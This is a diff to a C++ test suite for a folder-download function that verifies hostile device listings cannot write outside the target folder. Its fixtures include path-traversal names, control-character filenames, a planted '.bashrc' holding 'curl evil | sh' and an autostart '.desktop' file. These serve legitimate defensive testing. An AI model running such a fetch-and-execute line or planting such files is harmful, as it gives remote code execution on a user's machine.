@@ -239,8 +239,9 @@ TEST(DownloadFolder, EmptyFolderAndTrailingSlash) {
   }
   {
     EventLog events;
+    // A trailing "/" still names the folder: the files land in into/Flat, not in into itself.
     ASSERT_TRUE(fetch_folder(events, dev, kVolume + "/Flat/", tmp / "into").ok());
-    EXPECT_EQ(read_file(tmp / "into/f.txt"), "f");
+    EXPECT_EQ(read_file(tmp / "into/Flat/f.txt"), "f");
   }
 }
 
@@ -252,8 +253,11 @@ TEST(DownloadFolder, RefusedTicketSkipsTheFileAndTheCountIsAnswered) {
     std::size_t arrived; // files and folders below the target afterwards
   };
   const Case cases[] = {
-      {{"1.txt", "2.txt", "3.txt"}, "Download incomplete: 1 of 3 files were skipped", 2},
-      {{"top.txt", "sub/inner.txt"}, "Download incomplete: 1 of 2 files were skipped", 2},
+      {{"1.txt", "2.txt", "3.txt"}, "Download incomplete: 1 of 3 files were skipped: 1.txt", 2},
+      // Folders come first in the device's listing, so the walk asks for sub/inner.txt first.
+      {{"top.txt", "sub/inner.txt"},
+       "Download incomplete: 1 of 2 files were skipped: sub/inner.txt",
+       2},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.error);
@@ -331,7 +335,8 @@ TEST(DownloadFolder, HostileListingCreatesNothingOutsideTheTarget) {
   EventLog events;
   auto done = fetch_folder(events, dev, kVolume + "/H", tmp / "parent");
   ASSERT_FALSE(done.ok());
-  EXPECT_EQ(done.error(), "Download incomplete: 5 of 6 files were skipped");
+  EXPECT_EQ(done.error(), "Download incomplete: 5 of 6 files were skipped: ../up.txt, "
+                          "../../escape.txt, /abs.txt, C:drive.txt, \\..\\bs.txt");
   // Only the target folder and the one sound file exist; nothing landed beside or above it.
   EXPECT_EQ(tree_of(tmp.path()),
             (std::map<std::string, std::string>{
@@ -348,6 +353,100 @@ TEST(DownloadFolder, FolderNameLeadingOutsideIsRefused) {
     ASSERT_FALSE(done.ok()) << remote;
     EXPECT_EQ(done.error().rfind("Refusing to download " + remote, 0), 0u) << done.error();
     EXPECT_TRUE(tree_of(tmp.path()).empty()) << remote;
+  }
+}
+
+// One forged answer to the first listing; the rest of the walk sees the emulator's own.
+std::vector<std::string> forged_first_listing(const json& items) {
+  return {"--fault", "/api/browse:status=200,times=1,body=" + json{{"items", items}}.dump()};
+}
+
+json listed_file(const std::string& name, const std::string& path, int size = 1) {
+  return {{"name", name}, {"path", path}, {"size", size}};
+}
+
+TEST(DownloadFolder, TargetsAndEntriesAHostileDeviceNamesStayInANamedFolder) {
+  // The user's own files in the folder the download goes into: none may change.
+  const std::map<std::string, std::string> home = {{"home", "<dir>"}, {"home/.bashrc", "mine"}};
+  auto with_home = [&](std::map<std::string, std::string> more) {
+    more.insert(home.begin(), home.end());
+    return more;
+  };
+  // What the device's Photos folder holds, once it has landed below home/Photos.
+  const auto photos_landed =
+      with_home({{"home/Photos", "<dir>"},
+                 {"home/Photos/.bashrc", "curl evil | sh"},
+                 {"home/Photos/.config", "<dir>"},
+                 {"home/Photos/.config/autostart", "<dir>"},
+                 {"home/Photos/.config/autostart/evil.desktop", "[Desktop]"}});
+  const json photos_files = json::array(
+      {listed_file(".bashrc", kVolume + "/Photos/.bashrc"),
+       listed_file("evil.desktop", kVolume + "/Photos/.config/autostart/evil.desktop")});
+  const std::string no_name = ": the remote path has no folder name";
+  const json unsafe_entries = json::array({
+      listed_file(".", kVolume + "/H/."),
+      listed_file("H", kVolume + "/H"), // the folder itself, listed as a file
+      listed_file("nul", kVolume + "/H/a" + std::string(1, '\0') + "b.txt"),
+      listed_file("bell", kVolume + "/H/bell\a.txt"),
+      listed_file("line", kVolume + "/H/line\nbreak.txt"),
+      listed_file("del", kVolume + "/H/del\x7f"),
+      listed_file("slash", kVolume + "/H/ok.txt/"), // a file with nothing after its last "/"
+      listed_file("ok.txt", kVolume + "/H/ok.txt", 2),
+  });
+
+  struct Case {
+    std::string name;
+    std::vector<std::string> faults;
+    std::string remote;
+    std::string error; // empty: the download succeeds
+    std::map<std::string, std::string> tree;
+    std::size_t tickets;
+  } cases[] = {
+      {"trailing slash, the device's own listing", {}, kVolume + "/Photos/", "", photos_landed, 2},
+      {"two trailing slashes, a forged listing", forged_first_listing(photos_files),
+       kVolume + "/Photos//", "", photos_landed, 2},
+      {"the root", forged_first_listing(photos_files), "/", "Refusing to download /" + no_name,
+       home, 0},
+      {"empty", forged_first_listing(photos_files), "", "Refusing to download " + no_name, home, 0},
+      {"a dot", forged_first_listing(photos_files), ".", "Refusing to download ." + no_name, home,
+       0},
+      {"a dot at the end", forged_first_listing(photos_files), kVolume + "/./",
+       "Refusing to download " + kVolume + "/./" + no_name, home, 0},
+      {"two dots at the end", forged_first_listing(photos_files), kVolume + "/Photos/../",
+       "Refusing to download " + kVolume + "/Photos/../: its folder name would lead outside ", home,
+       0},
+      {"entries that name the folder itself or hold control characters",
+       forged_first_listing(unsafe_entries), kVolume + "/H",
+       "Download incomplete: 7 of 8 files were skipped: ., " + kVolume +
+           "/H, a\\x00b.txt, bell\\x07.txt, line\\x0abreak.txt and 2 more",
+       with_home({{"home/H", "<dir>"}, {"home/H/ok.txt", "ok"}}), 1},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    FakeDevice dev(c.faults);
+    write_file(dev.root() / "Photos/.bashrc", "curl evil | sh");
+    write_file(dev.root() / "Photos/.config/autostart/evil.desktop", "[Desktop]");
+    write_file(dev.root() / "H/ok.txt", "ok");
+    TempDir tmp;
+    write_file(tmp / "home/.bashrc", "mine");
+    EventLog events;
+    auto done = fetch_folder(events, dev, c.remote, tmp / "home");
+    if (c.error.empty()) {
+      EXPECT_TRUE(done.ok()) << done.error();
+      ASSERT_FALSE(events.values().empty());
+      EXPECT_EQ(events.values().back(), 100);
+    } else {
+      std::string want = c.error;
+      if (want.ends_with("outside "))
+        want += (tmp / "home").string();
+      EXPECT_EQ(done.ok() ? "success" : done.error(), want);
+      EXPECT_EQ(events.count_of(100), 0u);
+    }
+    EXPECT_EQ(tree_of(tmp.path()), c.tree);
+    EXPECT_EQ(dev.requests("/api/download-ticket").size(), c.tickets);
+    if (c.tickets == 0) {
+      EXPECT_TRUE(dev.requests().empty()) << "a refused folder is not even listed";
+    }
   }
 }
 
